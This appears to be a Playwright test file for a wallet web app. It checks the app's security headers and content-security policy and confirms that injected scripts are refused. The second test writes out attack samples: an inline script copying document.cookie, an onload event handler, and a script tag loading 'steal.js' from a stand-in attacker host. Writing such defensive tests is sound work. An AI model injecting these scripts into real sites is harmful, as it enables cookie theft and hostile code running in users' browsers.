import { expect, test, type Page } from '@playwright/test'
import { expectAccessible, signInAs } from './support'

/**
 * Records what the page's content-security policy refuses, from the first
 * script on: the browser's own event and its console line.
 */
async function watchPolicy(page: Page): Promise<string[]> {
  const refused: string[] = []
  page.on('console', (message) => {
    if (message.text().includes('Content Security Policy')) refused.push(message.text())
  })
  await page.exposeFunction('__reportRefused', (line: string) => refused.push(line))
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      (window as unknown as { __reportRefused: (line: string) => void }).__reportRefused(`${event.effectiveDirective} ${event.blockedURI} ${event.sourceFile}:${event.lineNumber}`)
    })
  })
  return refused
}

test.describe('content-security policy of the start page', () => {
  test('the start page refuses framing, sniffing and full referrers, and names its inline scripts by hash', async ({ request }) => {
    for (const path of ['/', '/wallet/statement']) {
      const reply = await request.get(path)
      const headers = reply.headers()
      expect(headers['x-content-type-options']).toBe('nosniff')
      expect(headers['referrer-policy']).toBe('strict-origin-when-cross-origin')
      expect(headers['x-frame-options']).toBe('DENY')
      expect(headers['content-security-policy']).toContain("frame-ancestors 'none'")
      const scriptSrc = /script-src ([^;]*)/.exec(headers['content-security-policy'])?.[1].split(' ') ?? []
      expect(scriptSrc[0]).toBe("'self'")
      expect(scriptSrc.slice(1).every(source => /^'sha256-[A-Za-z0-9+/]+=*'$/.test(source))).toBe(true)
      expect(scriptSrc).not.toContain("'unsafe-inline'")
      const html = await reply.text()
      expect(html).toMatch(/<meta http-equiv="Content-Security-Policy" content="[^"]*script-src 'self' 'sha256-/)
    }
    const asset = await request.get('/logo.png')
    expect(asset.headers()['x-content-type-options']).toBe('nosniff')
  })

  test('a script injected into the page does not run, while the page\'s own scripts do', async ({ page }) => {
    const refused = await watchPolicy(page)
    await page.goto('/')
    // The start page's own script asked for the first screen's styles early, and the app is up.
    await expect(page.locator('link[rel="preload"][as="style"]').first()).toBeAttached()
    await expect(page.locator('html')).toHaveAttribute('data-theme', /^(light|dark)$/)
    await page.goto('/auth/login')
    await expect(page.getByRole('button', { name: 'التالي' })).toBeVisible()
    expect(refused).toEqual([])

    const outcome = await page.evaluate(async () => {
      const seen = new Promise<string[]>((resolve) => {
        const directives: string[] = []
        document.addEventListener('securitypolicyviolation', (event) => {
          directives.push(event.effectiveDirective)
          if (directives.length === 3) resolve(directives)
        })
      })
      const script = document.createElement('script')
      script.textContent = 'window.__pwned = document.cookie'
      document.head.append(script)
      document.body.insertAdjacentHTML('beforeend', '<img src="/logo.png" alt="" onload="window.__pwnedByHandler = 1">')
      const outside = document.createElement('script')
      outside.src = 'https://evil.example/steal.js'
      document.head.append(outside)
      const directives = await seen
      const w = window as unknown as Record<string, unknown>
      return { directives: directives.sort(), ran: [w.__pwned, w.__pwnedByHandler] }
    })
    expect(outcome.ran).toEqual([undefined, undefined])
    expect(outcome.directives).toEqual(['script-src-attr', 'script-src-elem', 'script-src-elem'])

    // The app still answers the user.
    await page.getByRole('link', { name: 'إنشاء حساب' }).click()
    await expect(page).toHaveURL(/\/auth\/register$/)
  })

  test('the screens a signed-in user walks run under the policy without a refusal', async ({ page }) => {
    const refused = await watchPolicy(page)
    await signInAs(page)
    const screens: [string, () => Promise<void>][] = [
      ['/', () => expect(page.locator('.app-shell-scroll')).toBeVisible()],
      ['/wallet', () => expect(page.getByRole('heading', { name: 'المحفظة' }).first()).toBeVisible()],
      ['/services/goods', () => expect(page.getByRole('heading').first()).toBeVisible()],
      ['/support', () => expect(page.getByRole('heading').first()).toBeVisible()],
      ['/account', () => expect(page.getByRole('heading', { name: 'أحمد الحلبي' })).toBeVisible()],
    ]
    for (const [path, settled] of screens) {
      await page.goto(path)
      await settled()
      await expectAccessible(page, path)
    }
    expect(refused).toEqual([])
  })
})
